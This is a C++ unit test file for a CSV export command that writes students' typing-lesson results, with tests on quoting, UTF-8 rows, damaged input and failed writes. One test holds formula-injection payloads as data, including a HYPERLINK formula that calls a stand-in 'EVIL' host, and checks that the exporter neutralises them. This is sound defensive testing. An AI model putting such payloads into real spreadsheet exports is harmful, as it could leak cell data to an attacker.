// SPDX-License-Identifier: GPL-3.0-or-later
#include "cli/commands.h"
#include "cli/file_size_limit.h"
#include "cli/run_command.h"
#include "progress/survey_fixture.h"
#include "support/data_dir.h"

#include <QDir>
#include <QFile>
#include <gtest/gtest.h>

using namespace dacilo;
using testing_support::fileBytes;
using testing_support::surveyResult;
using testing_support::TempDataDir;
using testing_support::writeBytes;
using testing_support::writeRecords;

namespace {

// Accents, a comma and quotes in names; a half hundredth and a third in the accuracy.
const std::vector<TResultRec> Fixture = {
    surveyResult("JOÃO \"ZÉ\", DA SILVA", 3, 123, 87.125f, 1, 35, "Aprovado", "24/12/2026"),
    surveyResult("MARIA ÇÃ", 12, 45, 200.0f / 3.0f, 62, 5, "Reprovado", "1/2/24"),
    surveyResult("ANA", 1, 0, 100.0f, 0, 0, "Reprovado", "1/2/24"),
};

// The half hundredth rounds up, 87.125 to 87.13, and 200/3 gives 66.67. Durations join minutes and
// seconds: 1 and 35 make 95, 62 and 5 make 3725.
const QByteArray FixtureCsv = "aluno,licao,data,velocidade,precisao,duracao_segundos,resultado\r\n"
                              "\"JOÃO \"\"ZÉ\"\", DA SILVA\",3,24/12/2026,123,87.13,95,Aprovado\r\n"
                              "MARIA ÇÃ,12,1/2/24,45,66.67,3725,Reprovado\r\n"
                              "ANA,1,1/2/24,0,100.00,0,Reprovado\r\n";

TEST(ResultsCsv, FieldsAreQuotedOnlyWhenTheyMustBe) {
    // A comma, a quote or a line break forces quotes around the field, and inner quotes are
    // doubled. An empty text stays an empty field.
    const std::pair<const char*, const char*> cases[] = {
        {"ANA", "ANA"}, {"A, B", "\"A, B\""}, {"O \"X\"", "\"O \"\"X\"\"\""}, {"A\nB", "\"A\nB\""},
        {"", ""},
    };
    for (const auto& [text, field] : cases) {
        EXPECT_EQ(csvField(QString::fromUtf8(text)), QString::fromUtf8(field)) << text;
    }
}

// What a spreadsheet would run as a formula is kept as text, readable, with a quote in
// front; a sign inside a name is no formula and stays as it is.
TEST(ResultsCsv, ACellThatASpreadsheetWouldRunStaysText) {
    const std::pair<const char*, const char*> cases[] = {
        {"=HYPERLINK(\"HTTP://EVIL/\"&A1)", "\"'=HYPERLINK(\"\"HTTP://EVIL/\"\"&A1)\""},
        {"+1+1", "\"'+1+1\""},
        {"-2+3", "\"'-2+3\""},
        {"@SUM(A1)", "\"'@SUM(A1)\""},
        {"\tX", "\"'\tX\""},
        {"\rX", "\"'\rX\""},
        {"=A1,B1", "\"'=A1,B1\""},
        {"ANA-MARIA", "ANA-MARIA"},
        {"JOSÉ =1", "JOSÉ =1"},
    };
    for (const auto& [text, field] : cases) {
        EXPECT_EQ(csvField(QString::fromUtf8(text)), QString::fromUtf8(field)) << text;
    }
    // The whole row of such a student: only the name changes.
    const QByteArray csv = resultsCsv({surveyResult("=HYPERLINK(\"HTTP://EVIL/\"&A1)", 3, 120,
                                                    90.0f, 1, 0, "Aprovado", "1/2/24")});
    EXPECT_TRUE(csv.endsWith("\r\n\"'=HYPERLINK(\"\"HTTP://EVIL/\"\"&A1)\",3,1/2/24,120,90.00,60,"
                             "Aprovado\r\n"))
        << csv.toStdString();
}

TEST(ResultsCsv, EveryResultInFileOrderAsUtf8Rows) {
    TempDataDir dir;
    writeRecords<TResultRec>(dir.path(), ResultsFileName, Fixture);
    const QString csv = dir.file(QStringLiteral("resultados.csv"));
    const Outcome r = run({QStringLiteral("--exportar-resultados"), csv}, dir.path());
    EXPECT_EQ(r.code, 0) << r.err.toStdString();
    EXPECT_EQ(fileBytes(csv), FixtureCsv);
    EXPECT_TRUE(r.out.contains(QStringLiteral("Resultados exportados: 3")));

    // An empty results file gives the header row alone.
    writeRecords<TResultRec>(dir.path(), ResultsFileName, {});
    // The same CSV path is used again, so the earlier, longer file must be replaced with none of
    // its rows left behind.
    ASSERT_EQ(run({QStringLiteral("--exportar-resultados"), csv}, dir.path()).code, 0);
    EXPECT_EQ(fileBytes(csv),
              QByteArray("aluno,licao,data,velocidade,precisao,duracao_segundos,resultado\r\n"));
}

TEST(ResultsCsv, ADamagedOrMissingResultsFileLeavesNoCsv) {
    TempDataDir dir;
    writeRecords<TResultRec>(dir.path(), ResultsFileName, Fixture);
    // Forty bytes are half of an 80-byte result record, so three whole records are followed by a
    // partial one.
    writeBytes(dir.file(ResultsFileName),
               fileBytes(dir.file(ResultsFileName)) + QByteArray(40, 'x'));
    const QString csv = dir.file(QStringLiteral("resultados.csv"));
    const Outcome damaged = run({QStringLiteral("--exportar-resultados"), csv}, dir.path());
    EXPECT_EQ(damaged.code, 1);
    EXPECT_TRUE(damaged.err.contains(QStringLiteral("dac004.dbx: Read beyond end of file.")))
        << damaged.err.toStdString();
    EXPECT_FALSE(QFile::exists(csv));

    QFile::remove(dir.file(ResultsFileName));
    const Outcome missing = run({QStringLiteral("--exportar-resultados"), csv}, dir.path());
    EXPECT_EQ(missing.code, 1);
    EXPECT_TRUE(missing.err.contains(QStringLiteral("File not found.")));
    EXPECT_FALSE(QFile::exists(csv));
}

TEST(ResultsCsv, AFailingWriteKeepsTheOldCsvAndNoPieceOfTheNewOne) {
    TempDataDir dir;
    // Each row takes 62 bytes in UTF-8, so 2000 rows need about 124,000 bytes, well past the limit
    // of 65,536.
    std::vector<TResultRec> many(2000, Fixture[0]);
    writeRecords<TResultRec>(dir.path(), ResultsFileName, many);
    const QString csv = dir.file(QStringLiteral("resultados.csv"));
    writeBytes(csv, "old\r\n");
    // Hidden files are listed too, so that a temporary file left under a dotted name would show
    // up.
    const QStringList before = QDir(dir.path()).entryList(QDir::Files | QDir::Hidden);
    Outcome r;
    {
        FileSizeLimit limit(64 * 1024);
        r = run({QStringLiteral("--exportar-resultados"), csv}, dir.path());
    }
    EXPECT_EQ(r.code, 1);
    EXPECT_TRUE(r.err.contains(QStringLiteral("não foi possível gravar"))) << r.err.toStdString();
    EXPECT_EQ(fileBytes(csv), QByteArray("old\r\n"));
    EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), before);

    // Nor is a data file ever written over by an export.
    const QByteArray results = fileBytes(dir.file(ResultsFileName));
    // Here the export's target is the very file it reads from.
    EXPECT_EQ(
        run({QStringLiteral("--exportar-resultados"), dir.file(ResultsFileName)}, dir.path()).code,
        1);
    EXPECT_EQ(fileBytes(dir.file(ResultsFileName)), results);
}

} // namespace
